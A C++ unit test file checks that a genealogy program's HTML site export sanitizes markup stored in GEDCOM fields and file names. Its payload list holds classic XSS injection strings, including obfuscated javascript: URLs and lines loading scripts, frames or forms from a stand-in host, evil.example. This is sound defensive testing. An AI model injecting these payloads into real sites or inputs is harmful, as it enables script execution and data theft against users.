// Classic injection payloads in every kind of stored text that reaches a page: each exported
// site is read the way a browser's tokenizer reads it, and no tag outside the allowlist, no
// attribute that is not allowed, no comment but the source comment and no "<" in a title may
// be left. Formatting markup and plain text still come out as stored, and index.txt keeps the
// stored text as it is.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <regex>
#include <string>
#include <vector>

#include "../settings/gendex_guard.h"
#include "browser_tags.h"
#include "fake_window_manager.h"
#include "gedcom/family_tree.h"
#include "html/export_driver.h"
#include "services/markup_allowlist.h"
#include "services/markup_sanitizer.h"
#include "services/string_setter.h"
#include "settings/export_options.h"
#include "test_files.h"

namespace tavorin {
namespace {

namespace fs = std::filesystem;
using test::BrowserTag;
using test::BrowserToken;

constexpr std::string_view kPayloads[] = {
    "<script>alert(1)</script>",
    "<SCRIPT SRC=http://evil.example/x.js></SCRIPT>",
    "<img src=x onerror=alert(1)>",
    "<IMG SRC=\"javascript:alert(1)\">",
    "<a href=\"javascript:alert(1)\">x</a>",
    "<a href=\"jav&#x61;script:alert(1)\">x</a>",
    "<a href=\" java&#09;script&colon;alert(1)\">x</a>",
    "<svg onload=alert(1)>",
    "<iframe src=\"http://evil.example/\"></iframe>",
    "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">",
    "<base href=\"http://evil.example/\">",
    "<body onload=alert(1)>",
    "<object data=\"x.swf\"></object><embed src=\"x.swf\">",
    "<form action=\"http://evil.example/\"><input name=p></form>",
    "<link rel=stylesheet href=\"http://evil.example/x.css\">",
    "<style>body{display:none}</style>",
    "<div style=\"background:url(http://evil.example/t.png)\">x</div>",
    "<b onmouseover=alert(1)>x</b>",
    "<b title=\"x\"onclick=\"alert(1)\">x</b>",
    "<scr<script>ipt>alert(1)</script>",
    "<img src=x onerror=alert(1)//",
    "</TITLE><script>alert(1)</script>",
    "\"><script>alert(1)</script>",
    "\" onmouseover=\"alert(1)",
    "x--><script>alert(1)</script><!--",
};

// Where a payload goes: into the records of the person the site is about (I1) or of that
// person's family (F2), or into the GEDCOM file's name. {P} stands for the payload.
struct Field {
    std::string_view name;
    std::string_view person;
    std::string_view family;
    // The sanitized payload must appear in the site as it is (the field is not cut).
    bool shownWhole;
};

constexpr Field kFields[] = {
    {"given names", "1 NAME {P} /Smith/\n", "", false},
    {"surname", "1 NAME John /{P}/\n", "", false},
    {"other name", "1 NAME John /Smith/\n1 NAME {P}\n", "", false},
    {"place", "1 NAME John /Smith/\n1 BIRT\n2 DATE 1870\n2 PLAC {P}\n", "", true},
    {"date", "1 NAME John /Smith/\n1 BIRT\n2 DATE {P}\n2 PLAC York\n", "", true},
    {"note", "1 NAME John /Smith/\n1 NOTE {P}\n", "", true},
    {"event note", "1 NAME John /Smith/\n1 BIRT\n2 DATE 1870\n2 NOTE {P}\n", "", true},
    {"relationship note", "1 NAME John /Smith/\n", "1 NOTE {P}\n", true},
    {"occupation", "1 NAME John /Smith/\n1 OCCU {P}\n", "", true},
    {"cause", "1 NAME John /Smith/\n1 DEAT\n2 CAUS {P}\n", "", true},
    {"address", "1 NAME John /Smith/\n1 ADDR {P}\n", "", true},
    {"witness", "1 NAME John /Smith/\n1 BIRT\n2 DATE 1870\n2 _WITN {P}\n", "", true},
    {"event type", "1 NAME John /Smith/\n1 EVEN Knighted\n2 TYPE {P}\n2 NOTE n\n",
     "1 EVEN\n2 TYPE {P}\n2 NOTE n\n", true},
    {"GEDCOM file name", "1 NAME John /Smith/\n", "", false},
};

std::string Replaced(std::string_view text, std::string_view payload) {
    std::string result(text);
    for (std::size_t at = result.find("{P}"); at != std::string::npos;
         at = result.find("{P}", at + payload.size())) {
        result.replace(at, 3, payload);
    }
    return result;
}

// The person, the parents (for the ancestor chart), a partner and a child (for the
// descendant chart, the partnership and the relationship notes).
std::string Tree(const Field& field, std::string_view payload) {
    return "0 HEAD\n1 CHAR UTF-8\n0 @I1@ INDI\n" + Replaced(field.person, payload) +
           "1 FAMC @F1@\n1 FAMS @F2@\n"
           "0 @I2@ INDI\n1 NAME Father /Parent/\n1 FAMS @F1@\n"
           "0 @I3@ INDI\n1 NAME Mother /Parent/\n1 FAMS @F1@\n"
           "0 @I4@ INDI\n1 NAME Ann /Partner/\n1 FAMS @F2@\n"
           "0 @I5@ INDI\n1 NAME Child /Partner/\n1 FAMC @F2@\n1 BIRT\n2 DATE 1900\n"
           "0 @F1@ FAM\n1 HUSB @I2@\n1 WIFE @I3@\n1 CHIL @I1@\n"
           "0 @F2@ FAM\n1 HUSB @I1@\n1 WIFE @I4@\n1 CHIL @I5@\n1 MARR\n2 DATE 1890\n" +
           Replaced(field.family, payload) + "0 TRLR\n";
}

constexpr std::string_view kHeadStart =
    "<!DOCTYPE html PUBLIC \"-//W3C//DTD HTML 4.01 Transitional//EN\">\n<HTML>\n<HEAD>\n"
    "<meta http-equiv=\"Content-Type\" content=\"text/html;charset=UTF-8\">\n<TITLE>";
constexpr std::string_view kHeadEnd = "</TITLE>\n</HEAD>\n<BODY>\n";
constexpr std::string_view kTail = "</BODY>\n</HTML>\n";

// What a browser would find wrong in `page`: a title that holds "<", or a tag, attribute,
// comment or declaration in the body that the pages may not carry. Empty when nothing.
std::string ProblemsOf(const std::string& page) {
    static const std::regex kSourceComment(
        R"(^ ORIGINAL GEDCOM FILE: ".*\.ged"; GEDCOM ID: @I[0-9]+ $)");
    if (!page.starts_with(kHeadStart) || !page.ends_with(kTail)) {
        return "the page does not start with its head or end with its tail";
    }
    const std::size_t titleEnd = page.find(kHeadEnd);
    if (titleEnd == std::string::npos) {
        return "the title does not end where the head ends";
    }
    const std::string_view title =
        std::string_view(page).substr(kHeadStart.size(), titleEnd - kHeadStart.size());
    if (title.find('<') != std::string_view::npos) {
        return "a \"<\" in the title: " + std::string(title);
    }
    const std::string_view body = std::string_view(page).substr(
        titleEnd + kHeadEnd.size(), page.size() - kTail.size() - titleEnd - kHeadEnd.size());
    std::string problems;
    BrowserTag tag;
    for (std::size_t pos = body.find('<'); pos != std::string_view::npos;
         pos = body.find('<', pos)) {
        const std::size_t start = pos;
        const BrowserToken token = test::ReadBrowserMarkup(body, pos, tag);
        std::string problem;
        if (token == BrowserToken::kComment) {
            if (!std::regex_match(tag.text, kSourceComment)) {
                problem = "a comment";
            }
        } else if (token != BrowserToken::kTag) {
            problem = "a \"<\" read as text, a declaration or a cut-off tag";
        } else if (!IsAllowedTag(tag.name)) {
            problem = "the tag " + tag.name;
        } else {
            for (const auto& [attribute, value] : tag.attributes) {
                if (!IsAllowedAttribute(tag.name, attribute, value)) {
                    problem = "the attribute " + attribute + "=" + value + " on " + tag.name;
                }
            }
        }
        if (!problem.empty()) {
            problems += problem + " at: " + std::string(body.substr(start, 60)) + "\n";
        }
    }
    return problems;
}

class StoredMarkup : public testing::TempFolderTest {
  protected:
    // Exports the tree of `gedcom`, read from the file `fileName`, into a new folder.
    fs::path ExportSite(const std::string& gedcom, const std::string& fileName, bool separate) {
        const fs::path folder = root_ / ("site" + std::to_string(sites_++));
        fs::create_directories(folder);
        const fs::path file = folder / fileName;
        std::ofstream(file, std::ios::binary) << gedcom;
        FamilyTree tree{WriteSite};
        std::string error;
        TemplateStringSetter errorSink(error);
        EXPECT_TRUE(tree.Import(file.string(), windowManager_, 0, errorSink)) << error;
        ExportOptions options;
        options.Folder = (folder / "site").string() + "/";
        options.IncludeNotes = true;
        options.IncludeAncestorChart = true;
        options.NumAncestorGenerations = 3;
        options.SeparateAncestorChart = separate;
        options.IncludeDescendentChart = true;
        options.NumDescendentGenerations = 3;
        options.SeparateDescendentChart = separate;
        options.IncludePlaceOfBirthInIndex = true;
        tree.Export(options, windowManager_);
        return folder / "site";
    }

    // Every page of `site`, keyed by its path relative to the site.
    static std::vector<std::pair<std::string, std::string>> Pages(const fs::path& site) {
        std::vector<std::pair<std::string, std::string>> pages;
        for (const auto& entry : fs::recursive_directory_iterator(site)) {
            if (entry.path().extension() == ".htm") {
                pages.emplace_back(fs::relative(entry.path(), site).string(),
                                   ReadFile(entry.path().string()));
            }
        }
        return pages;
    }

    testing::FakeWindowManager windowManager_;
    testing::GendexGuard gendex_{true, ",", true};
    int sites_ = 0;
};

TEST_F(StoredMarkup, NoPayloadInAnyFieldLeavesATagABrowserWouldRun) {
    for (const Field& field : kFields) {
        for (std::string_view payload : kPayloads) {
            std::string fileName = "tree.ged";
            if (field.name == "GEDCOM file name") {
                fileName = std::string(payload) + ".ged";
                std::replace(fileName.begin(), fileName.end(), '/', '_');
            }
            for (bool separate : {false, true}) {
                SCOPED_TRACE(std::string(field.name) + " holding " + std::string(payload) +
                             (separate ? ", charts on pages of their own" : ""));
                const fs::path site = ExportSite(Tree(field, payload), fileName, separate);
                const auto pages = Pages(site);
                ASSERT_GE(pages.size(), 3u);
                std::string all;
                for (const auto& [name, page] : pages) {
                    EXPECT_EQ(ProblemsOf(page), "") << name;
                    all += page;
                }
                if (field.shownWhole) {
                    std::string shown;
                    AppendSanitizedMarkup(payload, shown);
                    EXPECT_NE(all.find(shown), std::string::npos) << shown;
                }
                fs::remove_all(site.parent_path());
            }
        }
    }
}

// Allowed markup and text without "<" are written as stored, and the text index is plain
// text that keeps the stored names as they are.
TEST_F(StoredMarkup, FormattingStaysAndTheTextIndexKeepsStoredText) {
    const std::string gedcom =
        "0 HEAD\n1 CHAR UTF-8\n"
        "0 @I1@ INDI\n1 NAME <i>John <script>x /O\"Brien & Sons/\n"
        "1 BIRT\n2 DATE 1870\n2 PLAC <b>York</b>\n"
        "1 NOTE <p style=\"text-align: left;\" dir=\"ltr\">Born at <a href=\"http://example.com/"
        "\n2 CONC york.html\">York</a><br /></p>\n0 TRLR\n";
    const fs::path site = ExportSite(gedcom, "tree.ged", false);
    const std::string people = ReadFile((site / "people/p0000000.htm").string());
    EXPECT_NE(people.find("<TITLE>&lt;i>John &lt;script>x O\"Brien & Sons - "), std::string::npos)
        << people;
    EXPECT_NE(people.find("\"><i>John &lt;script>x O\"Brien & Sons</A></H1>"), std::string::npos)
        << people;
    EXPECT_NE(people.find("<LI><B>Birth:</B> 1870, <b>York</b></LI>"), std::string::npos) << people;
    const std::string notes = ReadFile((site / "notes/n0000000.htm").string());
    EXPECT_NE(notes.find("<P><p style=\"text-align: left;\" dir=\"ltr\">Born at <a "
                         "href=\"http://example.com/york.html\">York</a><br /></p></P>"),
              std::string::npos)
        << notes;
    const std::string textIndex = ReadFile((site / "index.txt").string());
    EXPECT_NE(textIndex.find(",O\"Brien & Sons,<i>John <script>x,1870,\"<b>York</b>\","),
              std::string::npos)
        << textIndex;
}

// A double quote in a surname cannot end the anchor name or the link's address: both write
// it as &quot;, so they still match.
TEST_F(StoredMarkup, QuotesInSurnamesKeepAnchorsAndLinksMatching) {
    const fs::path site = ExportSite(
        "0 HEAD\n1 CHAR UTF-8\n0 @I1@ INDI\n1 NAME John /O\"Brien\" onmouseover=\"x/\n0 TRLR\n",
        "tree.ged", false);
    const std::string surnames = ReadFile((site / "surnames.htm").string());
    const std::string index = ReadFile((site / "index/x0000000.htm").string());
    const std::string quoted = "O&quot;Brien&quot; onmouseover=&quot;x";
    EXPECT_NE(surnames.find("<A HREF=\"index/x0000000.htm#" + quoted +
                            "\">O\"Brien\" "
                            "onmouseover=\"x</A>(1)"),
              std::string::npos)
        << surnames;
    EXPECT_NE(index.find("<A NAME=\"" + quoted + "\"></A>"), std::string::npos) << index;
    EXPECT_EQ(ProblemsOf(surnames), "");
    EXPECT_EQ(ProblemsOf(index), "");
}

}  // namespace
}  // namespace tavorin
